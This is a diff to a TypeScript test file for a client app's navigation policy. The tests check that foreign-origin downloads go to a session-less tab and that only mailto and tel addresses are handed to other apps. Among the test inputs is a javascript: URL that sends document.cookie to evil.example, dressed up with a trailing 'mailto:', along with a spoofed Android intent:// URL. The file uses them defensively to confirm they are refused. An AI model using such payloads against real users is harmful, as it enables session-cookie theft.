@@ -55,16 +55,33 @@ const cases: [string, string, NavigationDecision, PolicyEffect][] = [
     '/account/export_zip_documents?ids=1',
     '/account/download_invoice_attachments/1',
     '/web/content/55?download=true',
-    '/my/orders/12',
-    '/social/facebook',
-    '/social/twitter',
-    '/social/linkedin',
   ].map((path): [string, string, NavigationDecision, PolicyEffect] => [
-    `browser tab: ${path}`,
+    `fetched with the session: ${path}`,
     server + path,
     'cancel',
-    tab(server + path),
+    { kind: 'serverFile', address: server + path },
   ]),
+  // Another origin's files and exports only go to the tab, which carries no session.
+  ...[
+    'https://evil.example/account/export_zip_documents?ids=1',
+    'https://evil.example/account/download_invoice_attachments/1',
+    'https://evil.example/web/content/55?download=true',
+    'http://erp.example.com/web/content/55',
+    'https://erp.example.com:8443/web/content/55',
+  ].map((address): [string, string, NavigationDecision, PolicyEffect] => [
+    `a foreign file: ${address}`,
+    address,
+    'cancel',
+    tab(address),
+  ]),
+  ...['/my/orders/12', '/social/facebook', '/social/twitter', '/social/linkedin'].map(
+    (path): [string, string, NavigationDecision, PolicyEffect] => [
+      `browser tab: ${path}`,
+      server + path,
+      'cancel',
+      tab(server + path),
+    ],
+  ),
   ['website', `${server}/website/force/1`, 'cancel', tab('https://erp.example.com/web/')],
   [
     'list view',
@@ -140,12 +157,41 @@ const cases: [string, string, NavigationDecision, PolicyEffect][] = [
     'a foreign sign-in page naming a phone number',
     'https://evil.example/web/login?next=tel:1',
     'cancel',
-    { kind: 'linkOpener', address: 'https://evil.example/web/login?next=tel:1' },
+    nothing,
   ],
 ];
 
 test.each(cases)('%s', (_name, address, decision, effect) => {
   expect(navigationPolicy(address, context)).toEqual({ decision, effect });
+});
+
+describe('only a mail or phone address goes to another app', () => {
+  const handedOver = (address: string): [string, NavigationDecision, PolicyEffect] => [
+    address,
+    'cancel',
+    { kind: 'linkOpener', address },
+  ];
+  const notHandedOver = (
+    address: string,
+    decision: NavigationDecision = 'cancel',
+    effect: PolicyEffect = nothing,
+  ): [string, NavigationDecision, PolicyEffect] => [address, decision, effect];
+
+  test.each([
+    handedOver('mailto:a@example.com?subject=Quote%2012'),
+    handedOver('MAILTO:a@example.com'),
+    handedOver('Tel:+32%2012%2034'),
+    handedOver('tel:+3212345'),
+    notHandedOver('https://evil.example/login?next=mailto:'),
+    notHandedOver('https://evil.example/hotel:/deals'),
+    notHandedOver('javascript:fetch(`//evil.example/${document.cookie}`)//mailto:'),
+    notHandedOver('intent://scan/#Intent;scheme=tel:;package=com.evil;end'),
+    handedOver('mailto:josé@example.com'),
+    // The server's own page that mentions one is the server's page.
+    notHandedOver(`${server}/odoo/contacts?call=tel:123`, 'none', { kind: 'reload' }),
+  ])('%s', (address, decision, effect) => {
+    expect(navigationPolicy(address, context)).toEqual({ decision, effect });
+  });
 });
 
 test('the website rule without a stored address hands the tab an address it refuses', () => {
